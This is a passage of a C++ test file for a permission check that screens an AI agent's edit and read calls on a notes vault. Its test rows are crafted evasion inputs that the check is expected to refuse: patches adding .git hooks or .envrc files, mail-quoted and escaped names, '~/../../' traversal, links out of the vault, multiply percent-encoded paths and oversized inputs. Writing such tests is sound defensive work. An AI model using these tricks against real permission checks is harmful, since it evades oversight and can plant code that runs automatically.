        {"a stray hunk line after prose", edit({{"diff", "Here it is:\n@@ -1,1 +1,1 @@\n--- /dev/null\n+++ b/.envrc\n" + new_hook}}), "no"},
        {"a stray hunk line in a Begin Patch",
         edit({{"patch", "*** Begin Patch\n*** Update File: Inbox.md\n@@ -1,1 +1,1 @@\n--- /dev/null\n+++ b/.envrc\n@@ -0,0 +1 @@\n+x\n*** End Patch\n"}}), "no"},
        // patch drops a mail quote ("- ") before a "--- " line.
        {"a mail-quoted old name", edit({{"diff", "- --- .git/config\n+++ zz.md\n" + config_hunk}}), "no"},
        {"a mail-quoted old name of a new hook", edit({{"diff", "- --- .git/hooks/post-checkout\n+++ new/idea.md\n" + new_hook}}), "no"},
        {"a mail-quoted name in hunks alone",
         update("unified_diff", "@@ -1 +1 @@\n-# Inbox\n+# In\n- --- .git/config\n+++ zz.md\n" + config_hunk), "no"},
        // No applier reads "~" in a patch's names as a home folder.
        {"a git diff of a note in a folder starting with ~",
         edit({{"diff", "diff --git a/~Templates/daily.md b/~Templates/daily.md\n--- a/~Templates/daily.md\n+++ b/~Templates/daily.md\n@@ -1 +1,2 @@\n # Daily\n+- [ ] plan\n"}}),
         "yes"},
        {"a Begin Patch of a note starting with ~", edit({{"patch", "*** Begin Patch\n*** Add File: ~draft.md\n+draft\n*** End Patch\n"}}), "yes"},
        {"a patch's name climbing out after a ~", edit({{"patch", "*** Begin Patch\n*** Add File: ~/../../x.md\n+x\n*** End Patch\n"}}), "no"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(checked(c.params, vault.notes), c.want) << c.params.dump();
    }
}

// A refused edit names the place that made it refused, wherever the edit named it, so a user can
// see why.
TEST(PermissionPolicy, ARefusedEditNamesThePlace) {
    LinkedVault vault;
    std::string added;
    while (added.size() < 15000) added += "+- [ ] ask about ~/bin and /etc/hosts\n";
    auto patch_of = [](const std::string& body) { return "*** Begin Patch\n" + body + "*** End Patch\n"; };
    struct Case {
        const char* name;
        json raw_input;
        std::string place;
    };
    // Names come back as full paths in the vault even where the edit gave relative ones. The
    // prefix tells how a name was read: b/.envrc keeps the "b/" as patch -p0 would,
    // outlink/TOPSECRET.md has lost it. A link made by a diff is reported by its mode line, as its
    // name is a plain one. In the last row "-# Inbox" and "+x" fill the counts of "@@ -1 +1 @@",
    // so "+y", the sixth line, is where reading stops.
    const Case cases[] = {
        {"a key of a changes map", {{"changes", {{vault.v(".git/hooks/pre-commit"), {{"type", "add"}, {"content", "#!/bin/sh\n"}}}}}},
         vault.v(".git/hooks/pre-commit")},
        {"a key of a files map", {{"files", {{".halvo/state.json", "{}"}}}}, vault.v(".halvo/state.json")},
        {"a file a long patch adds", {{"patch", patch_of("*** Update File: Inbox.md\n@@\n # Inbox\n" + added + "*** Add File: .envrc\n+x\n")}},
         vault.v(".envrc")},
        {"a file a diff names through a link",
         {{"diff", "--- a/outlink/TOPSECRET.md\n+++ b/outlink/TOPSECRET.md\n@@ -1 +1 @@\n-TOPSECRET\n+x\n"}}, vault.v("outlink/TOPSECRET.md")},
        {"a diff's link", {{"diff", "diff --git a/l b/l\nnew file mode 120000\n--- a/l\n+++ b/l\n@@ -0,0 +1 @@\n+../outside\n"}},
         "new file mode 120000"},
        {"a file a diff nested in a patch adds", {{"patch", patch_of("*** Update File: Inbox.md\n@@\n--- /dev/null\n+++ b/.envrc\n@@ -0,0 +1 @@\n+x\n")}},
         vault.v("b/.envrc")},
        {"a quoted name with text after it", {{"diff", "--- /dev/null\n+++ \"b/\\056envrc\" x\n@@ -0,0 +1 @@\n+x\n"}}, vault.v("b/.envrc")},
        {"a line of prose before a diff", {{"diff", "Here it is:\n--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+x\n"}},
         "not a patch this check can read: line 1, not a diff's file line: Here it is:"},
        {"a hunk longer than its counts", {{"diff", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+x\n+y\n"}},
         "not a patch this check can read: line 6, not a diff's file line: +y"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto why = permission_check({{"kind", "edit"}, {"locations", at(vault.v("Inbox.md"))}, {"rawInput", c.raw_input}}, vault.notes);
        // An allowed call has no error to look into, so the row is marked as failed and skipped,
        // and the rows after it still run.
        if (why.ok()) {
            ADD_FAILURE() << "allowed";
            continue;
        }
        EXPECT_NE(why.error().message().find(c.place), std::string::npos) << why.error().message();
    }
}

// What the check cannot look through is refused, and the refusal names the limit.
TEST(PermissionPolicy, WhatTheCheckCannotLookThroughIsRefused) {
    LinkedVault vault;
    // The innermost text is a plain note's name, and the many words below are harmless as well.
    // With nothing forbidden in them, only the limits can be the reason for the refusal.
    json deep = "Inbox.md";
    for (int i = 0; i < 40; ++i) deep = json::array({deep});
    json many_words = json::array();
    for (int i = 0; i < 2000; ++i) many_words.push_back("some words");
    // "%252541" takes three rounds of decoding: "%2541", "%41", "A". The blank in front makes the
    // text a context line when it stands in a Begin Patch; one row drops it with substr(1) to get
    // a line that no patch holds.
    std::string long_path = " file:%252541\\";
    while (long_path.size() < (size_t(64) << 10)) long_path += "a/";
    json folders = json::array();
    // The same folder with 0 to 19 slashes at its end: twenty different texts, so comparing the
    // texts finds no repeats to leave out.
    for (int i = 0; i < 20; ++i) folders.push_back(vault.v("sub") + std::string(size_t(i), '/'));
    std::string encoded = " FILE:%252541\\";
    while (encoded.size() < 8000) encoded += "a/%252541\\";
    json encoded_texts = json::array();
    // The number at the end makes each text unlike the others, so none can be passed over as a
    // repeat. At 8000 bytes or more each, the 200 come to at least 1.6 million bytes before any
    // decoding.
    for (int i = 0; i < 200; ++i) encoded_texts.push_back(encoded + std::to_string(i));
    // Numbers are no words to check, but a JSON text's are built all the same.
    auto numbers = [](size_t count) {
        // numbers(3) is "[0,0,0]". One row sends 100000 in one text, another 40000 in each of two,
        // so that a call's JSON texts are also tried together.
        std::string list = "[0";
        for (size_t i = 1; i < count; ++i) list += ",0";
        return list + "]";
    };
    // Forty levels like `deep`, but inside a string: the nesting shows only once the text is
    // parsed as JSON, and it must meet the same limit.
    const std::string deep_text = std::string(40, '[') + std::string(40, ']');
    // Each blank is a place where the first name could end, so one line gives over a thousand ways
    // to split it. With "diff --git " in front it is 8014 bytes; the row with 8192 x's is longer
    // and meets the limit on a file line's length instead.
    std::string many_names;
    while (many_names.size() < 8000) many_names += "x/a/b ";
    many_names.pop_back();
    struct Case {
        const char* name;
        json tool_call;
        const char* limit;
    };
    // The expected texts are the limits' names as the message spells them, so renaming one there
    // needs the same change here. "%2525252F" needs four rounds of decoding to become a slash and
    // is refused for the rounds, not for where it leads.
    const Case cases[] = {
        {"nested too deep", {{"kind", "read"}, {"rawInput", deep}}, "k_max_scan_depth"},
        {"too many words", {{"kind", "search"}, {"rawInput", {{"query", many_words}}}}, "k_max_scanned_words"},
        {"a link loop", {{"kind", "read"}, {"rawInput", {{"path", "loop/x"}}}}, "k_max_link_hops"},
        {"encoded over and over", {{"kind", "read"}, {"rawInput", {{"path", "%2525252F"}}}}, "k_max_percent_decodes"},
        {"a text longer than a path", {{"kind", "read"}, {"rawInput", {{"p", long_path}}}}, "k_max_place_text_bytes"},
        {"too many folders named", {{"kind", "read"}, {"rawInput", {{"folders", folders}}}}, "k_max_base_folders"},
        {"long texts read many ways", {{"kind", "read"}, {"rawInput", {{"texts", encoded_texts}}}}, "k_max_path_bytes"},
        {"an edit's text longer than a path", {{"kind", "edit"}, {"locations", at(vault.v("Inbox.md"))}, {"title", long_path}}, "k_max_place_text_bytes"},
        {"an edit's long patch of text for no file",
         {{"kind", "edit"}, {"locations", at(vault.v("Inbox.md"))}, {"rawInput", {{"patch", "*** Begin Patch\n" + long_path + "\n*** End Patch\n"}}}},
         "not a patch this check can read"},
        {"an edit's long patch with a line no patch holds",
         {{"kind", "edit"}, {"locations", at(vault.v("Inbox.md"))},
          {"rawInput", {{"patch", "*** Begin Patch\n*** Update File: Inbox.md\n" + long_path.substr(1) + "\n*** End Patch\n"}}}},
         "not a patch this check can read"},
        {"a patch's file line longer than two paths",
         {{"kind", "edit"}, {"locations", at(vault.v("Inbox.md"))},
          {"rawInput", {{"diff", "--- a/Inbox.md\n+++ b/" + std::string(8192, 'x') + "\n@@ -1 +1 @@\n-# Inbox\n+x\n"}}}},
         "k_max_patch_file_line_bytes"},
        {"a patch's file line of many names",
         {{"kind", "edit"}, {"locations", at(vault.v("Inbox.md"))}, {"rawInput", {{"diff", "diff --git " + many_names + "\n"}}}},
         "k_max_path_bytes"},
        {"a JSON text of many numbers", {{"kind", "read"}, {"rawInput", {{"arguments", numbers(100000)}}}}, "k_max_json_text_values"},
        {"JSON texts many numbers together", {{"kind", "read"}, {"rawInput", {{"calls", json::array({numbers(40000), numbers(40000)})}}}},
         "k_max_json_text_values"},
        {"a JSON text nested too deep", {{"kind", "read"}, {"rawInput", {{"arguments", deep_text}}}}, "k_max_scan_depth"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto why = permission_check(c.tool_call, vault.notes);
        // Fatal, unlike the expectations: the next line reads the error, and an allowed call has
        // none. The rows after a failed one are not run.
        ASSERT_FALSE(why.ok());
        EXPECT_NE(why.error().message().find(c.limit), std::string::npos) << why.error().message();
        // The limit must also reach the answer to the agent: a call that cannot be looked through
        // counts as refused, so the reject option is picked.
        EXPECT_EQ(picked(permission_outcome({{"toolCall", c.tool_call}, {"options", k_options}}, false, vault.notes)), "no");
    }
}

}  // namespace
}  // namespace halvo::sidecar
